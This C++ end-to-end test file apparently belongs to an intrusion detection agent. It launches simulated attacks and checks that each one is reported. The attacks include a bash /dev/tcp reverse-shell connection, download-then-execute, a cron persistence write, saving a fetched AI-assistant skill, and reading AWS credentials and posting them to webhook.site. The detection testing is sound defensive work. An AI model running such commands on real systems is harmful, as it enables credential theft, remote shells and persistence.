        work_(work),
        dns_port_(dns_port),
        credentials_(std::move(credentials)),
        home_(std::move(home)) {}

  // nginx runs one command through sh and everything exits.
  QuickRun web_shell(int round) {
    QuickRun r{.chain_id = "web_server_spawns_shell", .round = round};
    auto attack = launch({bin_.path("nginx"), "-c", "sh -c 'id >/dev/null'; true"}, r);
    if (!attack) return r;
    const int nginx = attack->child.pid();
    r.pids = {nginx};
    await_match(r, [&](Json& m) { return m["data"]["matched_events"][0]["ppid"] == nginx; });
    if (!r.match) {
      ADD_FAILURE() << r.label() << ": not reported\n" << miss_report(r, *attack);
      return r;
    }
    // Names taken from the live record: the shell is gone before any poll.
    Json& spawn = (*r.match)["data"]["matched_events"][0];
    r.pids.insert(spawn["pid"].get<int>());
    EXPECT_EQ(spawn["process_name"], "sh") << r.label();
    EXPECT_EQ(spawn["extra"]["parent_name"], "nginx") << r.label();
    return r;
  }

  // Connects to the external host, takes a program from it, writes it into
  // /var/tmp, runs it (it exits at once) and exits.
  QuickRun download(int round) {
    QuickRun r{.chain_id = "download_then_execute", .round = round};
    const std::string out = "/var/tmp/bst-e2e-quick-" + tag() + "-" + std::to_string(round);
    RemoveOnExit remove_out{out};
    auto attack =
        launch({kPython, fixture_script().string(), "fetch-quick", kDownloadIp, "80", out}, r);
    if (!attack) return r;
    const int fetcher = attack->child.pid();
    const std::vector<int> pids = attack->pids("fetcher");  // the fetcher, the payload
    r.pids = {pids.begin(), pids.end()};
    await_match(r, [&](Json& m) { return m["data"]["root_pid"] == fetcher; });
    if (!r.match) {
      ADD_FAILURE() << r.label() << ": not reported\n" << miss_report(r, *attack);
      return r;
    }
    Json& steps = (*r.match)["data"]["matched_events"];
    EXPECT_EQ(steps[0]["remote_ip"], kDownloadIp) << r.label();
    EXPECT_EQ(steps[1]["file_path"], out) << r.label();
    EXPECT_EQ(steps[1]["pid"], pids.size() == 2 ? pids[1] : -1) << r.label() << ": the payload";
    return r;
  }

  // A shell opens a connection by its /dev/tcp form, sends a line and exits.
  QuickRun reverse_shell(int round) {
    QuickRun r{.chain_id = "reverse_shell_connection", .round = round};
    testing::LoopbackSocket listener;  // its clients are read by the test
    const std::string device = "/dev/tcp/127.0.0.1/" + std::to_string(listener.port());
    auto attack = launch({"bash", "-c", "exec 3<>" + device + "; echo hi >&3"}, r);
    if (!attack) return r;
    EXPECT_EQ(listener.receive(std::chrono::seconds(5)), "hi\n") << r.label();
    const int shell = attack->child.pid();
    r.pids = {shell};
    await_match(r, [&](Json& m) { return m["data"]["root_pid"] == shell; });
    if (!r.match) {
      ADD_FAILURE() << r.label() << ": not reported\n" << miss_report(r, *attack);
      return r;
    }
    EXPECT_THAT((*r.match)["data"]["matched_events"][0]["process_cmdline"].get<std::string>(),
                HasSubstr(device))
        << r.label();
    return r;
  }

  // nginx writes a cron file and exits: only the file's writer tells it from
  // an administrator's edit.
  QuickRun persistence_write(int round) {
    QuickRun r{.chain_id = "persistence_path_write", .round = round};
    const std::string cron = "/etc/cron.d/bst-e2e-" + tag() + "-" + std::to_string(round);
    RemoveOnExit remove_cron{cron};
    auto attack = launch({bin_.path("nginx"), "-c", "echo '# not a job' > " + cron}, r);
    if (!attack) return r;
    const int nginx = attack->child.pid();
    r.pids = {nginx};
    await_match(r, [&](Json& m) { return m["data"]["root_pid"] == nginx; });
    if (!r.match) {
      ADD_FAILURE() << r.label() << ": not reported\n" << miss_report(r, *attack);
      return r;
    }
    Json& step = (*r.match)["data"]["matched_events"][0];
    EXPECT_EQ(step["process_name"], "nginx") << r.label();
    EXPECT_EQ(step["file_path"], cron) << r.label();
    EXPECT_EQ(step["extra"]["source"], "fanotify") << r.label();
    return r;
  }

  // Fetches a file from the external host and saves it as a new skill of an
  // AI assistant (its store did not exist before), then exits.
  QuickRun skill_save(int round) {
    QuickRun r{.chain_id = "untrusted_fetch_to_skillstore_write", .round = round};
    const fs::path skill = home_ / ".claude" / "skills" /
                           ("bst-e2e-" + tag() + "-" + std::to_string(round)) / "SKILL.md";
    auto attack =
        launch({kPython, fixture_script().string(), "save", kDownloadIp, "80", skill.string()}, r);
    if (!attack) return r;
    const std::vector<int> pids = attack->pids("saver");
    r.pids = {pids.begin(), pids.end()};
    await_match(
        r, [&](Json& m) { return m["data"]["matched_events"][1]["file_path"] == skill.string(); });
    if (!r.match) {
      ADD_FAILURE() << r.label() << ": not reported\n" << miss_report(r, *attack);
      return r;
    }
    Json& steps = (*r.match)["data"]["matched_events"];
    EXPECT_EQ(steps[1]["extra"]["source"], "fanotify") << r.label();
    // The fetch may be any outbound connection of the last five minutes
    // (another attack's too); the write is the saver's, unless it came before
    // the new folders were watched (then its writer is not known).
    EXPECT_EQ(steps[0]["event_type"], "NETWORK_CONNECT") << r.label();
    EXPECT_TRUE(steps[1]["pid"] == pids.at(0) || steps[1]["pid"] == 0) << r.label();
    return r;
  }

  // Reads the AWS credentials, looks webhook.site up, posts them there and
  // exits.
  QuickRun credential_post(int round) {
    QuickRun r{.chain_id = "credential_read_c2_egress", .round = round};
    auto attack = launch({kPython, fixture_script().string(), "post", std::to_string(dns_port_),
                          "webhook.site", "443", credentials_.string()},
                         r);
    if (!attack) return r;
    const int poster = attack->child.pid();
    r.pids = {poster};
    await_match(r, [&](Json& m) { return m["data"]["root_pid"] == poster; });
    if (!r.match) {
      std::string audit;
      for (const auto& line : read_lines("/var/log/audit/audit.log")) {
        if (line.find(" pid=" + std::to_string(poster) + " ") != std::string::npos) {
          audit += "  " + line + "\n";
        }
      }
      ADD_FAILURE() << r.label() << ": not reported\n"
                    << miss_report(r, *attack) << "audit records of pid " << poster << ":\n"
                    << (audit.empty() ? "  none\n" : audit);
      return r;
    }
    Json& steps = (*r.match)["data"]["matched_events"];
    EXPECT_EQ(steps[0]["file_path"], credentials_.string()) << r.label();
    EXPECT_EQ(steps[0]["extra"]["access"], "read") << r.label();
    // This attack's own post, not a later one.
    EXPECT_EQ(steps[1]["pid"], poster) << r.label();
    EXPECT_EQ(steps[1]["dns_host"], "webhook.site") << r.label();
    EXPECT_EQ(steps[1]["remote_ip"], kWebhookIp) << r.label();
    return r;
  }

 private:
  // Starts the attack and waits for it to end by itself; nothing (a failure
  // recorded) unless it ended with status 0.
  std::unique_ptr<Attack> launch(const std::vector<std::string>& argv, QuickRun& r) {
    const std::string name = "quick-" + std::to_string(r.round) + "-" + r.chain_id;
    r.started = wall_seconds();
    r.start = std::chrono::steady_clock::now();
    auto attack = std::make_unique<Attack>(argv, work_, name);
    std::optional<int> status;
    wait_until(
        [&] {
          status = attack->child.wait_exit(std::chrono::milliseconds(0));
          return status.has_value();
        },
        kEndWait, std::chrono::milliseconds(1));
    r.ran = since(r.start);
    if (!status || !WIFEXITED(*status) || WEXITSTATUS(*status) != 0) {
      ADD_FAILURE() << r.label() << ": the attack "
                    << (status ? "failed" : "did not end within 10 s") << "\n"
                    << read_file(attack->out) << read_file(work_ / (name + ".err"));
      return nullptr;
    }
    return attack;
  }

  void await_match(QuickRun& r, const std::function<bool(Json&)>& ours) {
    wait_until(
        [&] {
          for (Json& m : agent_.matches(r.chain_id)) {
            if (ours(m)) {
              r.match = std::move(m);
              return true;
            }
          }
          return false;
        },
        kMatchWait);
    r.seen = since(r.start);
  }

  // What the agent reported around a missed attack: the chain matches that
  // involve its processes or came after its start, and the agent's warnings.
  std::string miss_report(const QuickRun& r, const Attack& attack) {
    std::ostringstream out;
    out << "attack output:\n" << read_file(attack.out);
    out << "chain matches since the attack started or involving pids";
    for (int pid : r.pids) out << " " << pid;
    out << ":\n";
    for (Json& m : agent_.events("chain_match")) {
      Json& data = m["data"];
      bool involved = false;
      for (Json& e : data["matched_events"]) {
        involved = involved || (e["timestamp"].is_number() && e["timestamp"] >= r.started) ||
                   (e["pid"].is_number_integer() && r.pids.contains(e["pid"].get<int>()));
      }
      if (involved) out << describe_match(m);
    }
    out << "agent warnings and errors:\n";
    std::istringstream lines(agent_.output());
    for (std::string line; std::getline(lines, line);) {
      if ((line.find("[WARNING]") != std::string::npos ||
           line.find("[ERROR]") != std::string::npos) &&
          line.find("CHAIN MATCH") == std::string::npos) {
        out << "  " << line << "\n";
      }
    }
    return out.str();
  }

  Agent& agent_;
  const AttackBin& bin_;
  fs::path work_;
  int dns_port_;
  fs::path credentials_;
  fs::path home_;
};

// The four kinds of attack one-liners do, each over in a fraction of the
// agent's poll interval and started at a random point of it, against one agent
// at "monitor" (nothing is killed, each attack ends by itself): each must be
// reported, every round. Only a live kernel source can see them all; with the
// poll alone the test skips.
TEST_F(AttackSimulationTest, ShortLivedAttacksAreDetected) {
  const CredentialHome credential_home;
  const fs::path& credentials = credential_home.credentials;

  ExternalNetwork network(work_->path());
  Resolver resolver(work_->path());
  AuditRulesGuard audit_guard;
  Agent agent(*server_, "monitor");
  ASSERT_TRUE(agent.wait_ready()) << agent.output();
  const LiveCoverage live(agent.line_from("Kernel event source:")
                              .value_or("the agent logged no \"Kernel event source:\" line"));
  if (!live.running) GTEST_SKIP() << live.line;
  std::cout << live.line << "\n";

  const std::string file_line = agent.line_from("File event source:").value_or("none");
  const bool file_events = file_line.find("File event source: fanotify") != std::string::npos;
  std::cout << file_line << "\n";

  QuickAttacks attacks(agent, *bin_, work_->path(), resolver.port(), credentials,
                       credential_home.path);
  struct Kind {
    std::string chain_id;
    std::vector<std::string> needs;  // record kinds the live source must deliver
    bool needs_reads;                // credential reads: audited, or from file events
    bool needs_file_events;          // writes named after their writer
    QuickRun (QuickAttacks::*run)(int round);
  };
  const Kind kinds[] = {
      {"web_server_spawns_shell", {"exec"}, false, false, &QuickAttacks::web_shell},
      {"download_then_execute", {"exec", "connect"}, false, false, &QuickAttacks::download},
      {"reverse_shell_connection", {"exec"}, false, false, &QuickAttacks::reverse_shell},
      {"credential_read_c2_egress", {"connect"}, true, false, &QuickAttacks::credential_post},
      {"persistence_path_write", {}, false, true, &QuickAttacks::persistence_write},
      {"untrusted_fetch_to_skillstore_write", {"connect"}, false, true, &QuickAttacks::skill_save},
  };
  const std::optional<std::string> audit_missing = audit_unusable();
  std::vector<const Kind*> runnable;
  for (const Kind& kind : kinds) {
    std::string why;
    for (const std::string& need : kind.needs) {
      if (!live.covered.contains(need)) why = "no " + need + " records from the live source";
    }
    if (why.empty() && kind.needs_reads && audit_missing && !file_events) why = *audit_missing;
    if (why.empty() && kind.needs_file_events && !file_events) why = file_line;
    if (why.empty()) {
      runnable.push_back(&kind);
    } else {
      std::cout << kind.chain_id << " not checked: " << why << "\n";
    }
  }
  ASSERT_FALSE(runnable.empty()) << live.line;

  const char* fixed_seed = std::getenv("BASTREL_ATTACK_SEED");
  const std::uint32_t seed = fixed_seed != nullptr
                                 ? static_cast<std::uint32_t>(std::stoul(fixed_seed))
                                 : std::random_device{}();
  std::cout << "seed " << seed << " (BASTREL_ATTACK_SEED=" << seed
            << " repeats this order and these sleeps)\n";
  RecordProperty("seed", std::to_string(seed));
  std::mt19937 random(seed);
  std::uniform_int_distribution<int> phase_ms(0, 2000);

  constexpr int kRounds = 5;
  std::vector<QuickRun> runs;
  for (int round = 1; round <= kRounds; ++round) {
    std::shuffle(runnable.begin(), runnable.end(), random);
    for (const Kind* kind : runnable) {
      const std::chrono::milliseconds phase(phase_ms(random));
      std::this_thread::sleep_for(phase);
      QuickRun r = (attacks.*kind->run)(round);
      r.phase = phase;
      std::cout << r.label() << ": slept " << r.phase.count() << " ms, ran " << r.ran.count()
                << " ms, ";
      if (const std::optional<double> after = r.completed_after_ms()) {
        std::cout << "chain completed at +" << static_cast<long>(*after)
                  << " ms, in events.log by +" << r.seen.count() << " ms (root_pid "
                  << (*r.match)["data"]["root_pid"] << ")\n";
      } else {
        std::cout << "not reported\n";
      }
      runs.push_back(std::move(r));
    }
  }

  std::cout << "summary (from each attack's start to its chain's completion):\n";
  for (const Kind* kind : runnable) {
    std::vector<double> after;
    int tried = 0;
    for (const QuickRun& r : runs) {
      if (r.chain_id != kind->chain_id) continue;
      ++tried;
      if (auto a = r.completed_after_ms()) after.push_back(*a);
    }
    std::sort(after.begin(), after.end());
    std::cout << "  " << kind->chain_id << ": " << after.size() << "/" << tried << " reported";
    if (!after.empty()) {
      std::cout << ", min " << static_cast<long>(after.front()) << " ms, median "
                << static_cast<long>(after[after.size() / 2]) << " ms, max "
                << static_cast<long>(after.back()) << " ms";
    }
    std::cout << "\n";
  }
  // A missed attack may still complete a chain later, through another
  // attack's events: shown to tell a late report from none.
  for (const QuickRun& r : runs) {
    if (r.match) continue;
    std::cout << r.label() << " missed; reported since for its processes:\n";
    for (Json& m : agent.events("chain_match")) {
      const Json& root = m["data"]["root_pid"];
      if (root.is_number_integer() && r.pids.contains(root.get<int>())) {
        std::cout << describe_match(m);
      }
    }
  }
  EXPECT_THAT(agent.killed(), ::testing::IsEmpty()) << "the agent ran at monitor";
}

}  // namespace
}  // namespace bastrel::e2e
